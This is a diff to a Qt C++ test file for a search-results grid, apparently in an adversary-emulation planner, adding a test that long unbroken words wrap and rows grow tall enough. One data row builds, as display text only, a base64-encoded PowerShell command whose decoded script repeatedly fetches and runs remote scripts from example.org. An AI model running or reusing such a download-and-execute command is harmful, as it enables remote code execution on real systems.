@@ -1,4 +1,5 @@
 #include "planner/SearchResultsModel.h"
+#include "tests/support/CellText.h"
 #include "tests/support/Fixture.h"
 #include "tests/support/Program.h"
 #include "tests/support/ScriptedPlatform.h"
@@ -322,6 +323,8 @@ private slots:
     void headerDragsThatDoNotGroup();
     void groupingKeepsTrailingBlankApart();
     void rowsAsTallAsTheirContent();
+    void longWordsShowWhole_data();
+    void longWordsShowWhole();
 };
 
 void TestSearch::searchBoxAndGridAsOpened()
@@ -823,6 +826,59 @@ void TestSearch::rowsAsTallAsTheirContent()
     const int shortHeight = view->visualRect(model->index(shortRow, SearchResultsModel::SearchResult)).height();
     const int tallHeight = view->visualRect(model->index(tallRow, SearchResultsModel::SearchResult)).height();
     QVERIFY2(tallHeight >= 3 * shortHeight, qPrintable(QString("%1 vs %2").arg(tallHeight).arg(shortHeight)));
+}
+
+void TestSearch::longWordsShowWhole_data()
+{
+    // Values with a word wider than the "Content" column at its start width.
+    QTest::addColumn<QString>("content");
+    QString script;
+    for (int i = 0; i < 8; ++i)
+        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
+    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
+    QTest::newRow("a base64 command")
+        << QStringLiteral("T1059 powershell.exe -NoProfile -EncodedCommand ") + QString::fromLatin1(utf16.toBase64());
+    QTest::newRow("an address") << QStringLiteral("T1059 https://example.org/downloads/")
+                                       + QStringLiteral("a1b2c3d4e5f6").repeated(12) + QStringLiteral("?token=")
+                                       + QStringLiteral("Zm9vYmFy").repeated(10);
+}
+
+void TestSearch::longWordsShowWhole()
+{
+    QFETCH(QString, content);
+    Window w([&](Fixture &fixture) {
+        fixture.exec(QStringLiteral("INSERT INTO testing_guideline (fk_emulation_plan_id, id, name, description) VALUES "
+                                    "('p', 'testing-guideline--LONG', 'Long', '%1');")
+                         .arg(content));
+    });
+    w.search(QStringLiteral("T1059"));
+    QTreeView *view = w.grid()->view();
+    const QAbstractItemModel *model = w.grid()->model();
+    QModelIndex cellIndex;
+    for (int r = 0; r < model->rowCount() && !cellIndex.isValid(); ++r)
+        if (model->index(r, SearchResultsModel::SearchResult).data().toString() == content)
+            cellIndex = model->index(r, SearchResultsModel::SearchResult);
+    QVERIFY(cellIndex.isValid());
+    view->scrollTo(cellIndex);
+    const QRect cell = view->visualRect(cellIndex);
+
+    // Laid out by Qt within the column's whole width, the long word broken
+    // where it must, the value takes this height: the row is at least as tall.
+    const int width = view->header()->sectionSize(SearchResultsModel::SearchResult);
+    const qreal needed = testsupport::wrappedTextHeight(content, view->font(), width);
+    const qreal line = testsupport::wrappedTextHeight(QStringLiteral("x"), view->font(), width);
+    const QString shown = QStringLiteral("row of %1 px; the value needs %2 px, %3 px a line, at %4 px wide")
+                              .arg(cell.height()).arg(needed).arg(line).arg(width);
+    QVERIFY2(cell.height() >= needed, qPrintable(shown));
+    QVERIFY2(cell.height() <= 2 * needed + 2 * line, qPrintable(shown));
+
+    // What the cell paints goes down to the value's last line.
+    QVERIFY2(cell.top() >= 0 && cell.bottom() < view->viewport()->height(), qPrintable(shown));
+    const QImage image = view->viewport()->grab().toImage();
+    const QRect painted = testsupport::paintedBounds(image, cell, Qt::white);
+    QVERIFY(!painted.isNull());
+    QVERIFY2(painted.bottom() - cell.top() >= needed - line,
+             qPrintable(QStringLiteral("painted %1 px down the cell, %2 px high").arg(painted.bottom() - cell.top() + 1).arg(cell.height())));
 }
 
 QTEST_MAIN(TestSearch)
